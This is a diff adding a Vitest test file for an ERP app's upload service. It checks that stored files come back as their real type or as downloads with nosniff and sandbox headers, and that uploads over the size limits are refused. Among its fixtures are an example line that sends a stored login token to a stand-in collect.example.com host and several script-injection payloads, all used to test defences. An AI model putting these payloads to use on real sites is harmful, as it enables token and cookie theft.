@@ -1,0 +1,173 @@
+// The stand-in's file service serves what it stores as what its bytes are, never as a page or
+// a script of its origin, and refuses an upload past its bounds with a message the app shows,
+// keeping every upload on disk rather than in memory.
+import { existsSync, readdirSync, readFileSync } from 'node:fs';
+import { request as httpRequest } from 'node:http';
+import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
+import { parseJson } from '../src/json';
+import type { StandIn } from '../src/testing';
+import { startStandIn } from '../src/testing';
+import { attachmentDisposition, MAX_FILE_BYTES, MAX_FILES, MAX_REQUEST_BYTES, UPLOAD_REFUSALS } from '../src/uploads';
+
+type Envelope = { code: number; msg: string; data: unknown };
+type Upload = { fileId: string; name: string; url: string };
+
+let standIn: StandIn;
+let token = '';
+
+beforeAll(async () => {
+  standIn = await startStandIn({ filesPort: true });
+});
+
+afterAll(async () => {
+  await standIn.close();
+});
+
+beforeEach(async () => {
+  await standIn.reset();
+  token = await standIn.issueToken('1');
+});
+
+const MB = 1024 * 1024;
+const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452000000010000000108020000009077 53de', 'hex');
+const JPEG = Buffer.from('ffd8ffe000104a46494600010100000100010000ffd9', 'hex');
+
+/** One multipart upload of the files, as the app sends them (each declared with the type the browser guessed). */
+async function upload(files: readonly { name: string; type: string; bytes: Buffer }[], path = '/adminFile/batchUpload'): Promise<Envelope> {
+  const form = new FormData();
+  form.append('type', 'file');
+  for (const file of files) form.append('file', new Blob([new Uint8Array(file.bytes)], { type: file.type }), file.name);
+  const reply = await fetch(`${standIn.apiUrl}${path}`, { method: 'POST', headers: { 'Admin-Token': token }, body: form });
+  return parseJson(await reply.text()) as Envelope;
+}
+
+/** The same upload sent in chunks with no length given: its size is known only once it is read. */
+async function uploadChunked(files: readonly { name: string; bytes: Buffer }[]): Promise<Envelope> {
+  const boundary = 'erp-chunked-upload';
+  const url = new URL(`${standIn.apiUrl}/adminFile/batchUpload`);
+  return new Promise((resolve, reject) => {
+    const sent = httpRequest(
+      { host: url.hostname, port: url.port, path: url.pathname, method: 'POST', headers: { 'admin-token': token, 'content-type': `multipart/form-data; boundary=${boundary}`, 'transfer-encoding': 'chunked' } },
+      (reply) => {
+        let text = '';
+        reply.on('data', (chunk: Buffer) => (text += chunk.toString()));
+        reply.on('end', () => resolve(parseJson(text) as Envelope));
+      },
+    );
+    sent.on('error', reject);
+    for (const file of files) {
+      sent.write(`--${boundary}\r\ncontent-disposition: form-data; name="file"; filename="${file.name}"\r\ncontent-type: application/pdf\r\n\r\n`);
+      for (let at = 0; at < file.bytes.length; at += MB) sent.write(file.bytes.subarray(at, at + MB));
+      sent.write('\r\n');
+    }
+    sent.end(`--${boundary}--\r\n`);
+  });
+}
+
+const storedFiles = () => readdirSync(standIn.server.uploadFolder);
+
+describe('a stored file read back', () => {
+  it.each([
+    ['a script', 'steal.js', 'text/javascript', Buffer.from('fetch("https://collect.example.com/?" + localStorage.getItem("erp.token"))'), undefined],
+    ['a page', 'report.html', 'text/html', Buffer.from('<!doctype html><script>alert(document.cookie)</script>'), undefined],
+    ['a drawing, which may hold scripts', 'logo.svg', 'image/svg+xml', Buffer.from('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(1)"/>'), undefined],
+    ['a page declared as a picture', 'photo.png', 'image/png', Buffer.from('<html><script>alert(1)</script></html>'), undefined],
+    ['a picture declared as a page', 'photo.html', 'text/html', PNG, 'image/png'],
+    ['a JPEG photo declared as anything', 'IMG_0001', 'application/octet-stream', JPEG, 'image/jpeg'],
+    ['a GIF', 'a.gif', '', Buffer.from('GIF89a\x01\x00\x01\x00\x00\x00\x00;', 'latin1'), 'image/gif'],
+    ['a WebP picture', 'a.webp', 'image/webp', Buffer.concat([Buffer.from('RIFF'), Buffer.from([26, 0, 0, 0]), Buffer.from('WEBPVP8L'), Buffer.alloc(14)]), 'image/webp'],
+    ['a PDF', '检验报告.pdf', 'application/pdf', Buffer.from('%PDF-1.4\n%%EOF\n'), 'application/pdf'],
+  ] as const)('%s is served with the type its bytes are, or as a download, never to be run or sniffed', async (_case, name, type, bytes, served) => {
+    const [record] = (await upload([{ name, type, bytes }])).data as Upload[];
+    const reply = await fetch(record!.url);
+    expect(Buffer.from(await reply.arrayBuffer())).toEqual(bytes);
+    expect({
+      type: reply.headers.get('content-type'),
+      disposition: reply.headers.get('content-disposition'),
+      sniffing: reply.headers.get('x-content-type-options'),
+      policy: reply.headers.get('content-security-policy'),
+    }).toEqual({
+      type: served ?? 'application/octet-stream',
+      disposition: served === undefined ? `attachment; filename="${name}"; filename*=UTF-8''${name}` : null,
+      sniffing: 'nosniff',
+      policy: 'sandbox',
+    });
+  });
+
+  it('names a download by its own name, encoded so that no name breaks the header', async () => {
+    const name = '检验 终版 100%;清单(1).txt';
+    const [record] = (await upload([{ name, type: 'text/plain', bytes: Buffer.from('清单') }])).data as Upload[];
+    const disposition = (await fetch(record!.url)).headers.get('content-disposition')!;
+    expect(record!.name).toBe(name);
+    expect(disposition).toMatch(/^attachment; filename="[\x20-\x7e]+"; filename\*=UTF-8''[A-Za-z0-9!#$&+\-.^_`|~%]+$/);
+    expect(decodeURIComponent(disposition.slice(disposition.indexOf("UTF-8''") + 7))).toBe(name);
+    // A quote or a backslash (which a browser's form encodes, another client may not) ends no quoted name.
+    expect(attachmentDisposition('a"b\\c\'d.txt')).toBe(`attachment; filename="a_b_c'd.txt"; filename*=UTF-8''a%22b%5Cc%27d.txt`);
+  });
+
+  it('is named on the file host a test gives and read from there by any page; its bytes are on disk, gone with the file', async () => {
+    await standIn.client.setFilesOrigin(standIn.filesOrigin!);
+    const [record] = (await upload([{ name: '检验报告.pdf', type: 'application/pdf', bytes: Buffer.from('%PDF-1.4\n') }], '/adminFile/upload').then((reply) => [reply.data])) as Upload[];
+    expect(new URL(record!.url).origin).toBe(standIn.filesOrigin);
+    const reply = await fetch(record!.url, { headers: { origin: standIn.origin } });
+    expect([reply.status, reply.headers.get('access-control-allow-origin'), await reply.text()]).toEqual([200, '*', '%PDF-1.4\n']);
+    expect(storedFiles().map((file) => readFileSync(`${standIn.server.uploadFolder}/${file}`, 'latin1'))).toEqual(['%PDF-1.4\n']);
+
+    const deleted = await fetch(`${standIn.apiUrl}/adminFile/deleteById/${record!.fileId}`, { method: 'POST', headers: { 'Admin-Token': token } });
+    expect((parseJson(await deleted.text()) as Envelope).code).toBe(0);
+    await expect.poll(storedFiles).toEqual([]);
+    expect((await fetch(record!.url)).status).toBe(404);
+  });
+});
+
+describe('an upload past its bounds', () => {
+  const file = (name: string, size: number) => ({ name, type: 'application/pdf', bytes: Buffer.alloc(size, 0x25) });
+
+  it.each([
+    ['a file past the bound on one file', () => upload([file('图纸.pdf', MAX_FILE_BYTES + 1)]), UPLOAD_REFUSALS.file],
+    ['files that together pass the bound on one request, said before they are read', () => upload([file('1.pdf', 18 * MB), file('2.pdf', 18 * MB), file('3.pdf', MAX_REQUEST_BYTES - 36 * MB + 1)]), UPLOAD_REFUSALS.request],
+    ['the same files sent with no length, found so as they are read', () => uploadChunked([file('1.pdf', 18 * MB), file('2.pdf', 18 * MB), file('3.pdf', MAX_REQUEST_BYTES - 36 * MB + 1)]), UPLOAD_REFUSALS.request],
+    ['more files than one request takes', () => upload(Array.from({ length: MAX_FILES + 1 }, (_, at) => file(`${at}.pdf`, 10))), UPLOAD_REFUSALS.files],
+  ])('is refused with a message the app shows: %s; nothing of it is kept', async (_case, send, message) => {
+    expect(await send()).toMatchObject({ code: 500, msg: message, data: null });
+    await expect.poll(storedFiles).toEqual([]);
+    expect((await upload([file('记录.pdf', 10)])).code).toBe(0);
+  });
+
+  it('is taken up to the bounds', async () => {
+    const reply = await uploadChunked([file('1.pdf', MAX_FILE_BYTES), file('2.pdf', MAX_FILE_BYTES), file('3.pdf', MAX_REQUEST_BYTES - 2 * MAX_FILE_BYTES)]);
+    expect(reply.code).toBe(0);
+    expect((reply.data as Upload[]).map((record) => record.name)).toEqual(['1.pdf', '2.pdf', '3.pdf']);
+  });
+
+  it('that says its size is refused before it is sent: the refusal comes while the body is still to come', async () => {
+    const url = new URL(`${standIn.apiUrl}/adminFile/batchUpload`);
+    const reply = await new Promise<{ status: number; body: string }>((resolve, reject) => {
+      const sent = httpRequest(
+        { host: url.hostname, port: url.port, path: url.pathname, method: 'POST', headers: { 'admin-token': token, 'content-type': 'multipart/form-data; boundary=b', 'content-length': String(10 * MAX_REQUEST_BYTES) } },
+        (answer) => {
+          let body = '';
+          answer.on('data', (chunk: Buffer) => (body += chunk.toString()));
+          answer.on('end', () => {
+            resolve({ status: answer.statusCode!, body });
+            sent.destroy();
+          });
+        },
+      );
+      sent.on('error', reject);
+      sent.write('--b\r\n');
+    });
+    expect(reply.status).toBe(200);
+    expect(parseJson(reply.body)).toMatchObject({ code: 500, msg: UPLOAD_REFUSALS.request });
+  });
+});
+
+describe('the upload folder', () => {
+  it('is made when the stand-in starts and removed when it closes', async () => {
+    const other = await startStandIn();
+    const folder = other.server.uploadFolder;
+    expect(existsSync(folder)).toBe(true);
+    await other.close();
+    expect(existsSync(folder)).toBe(false);
+  });
+});
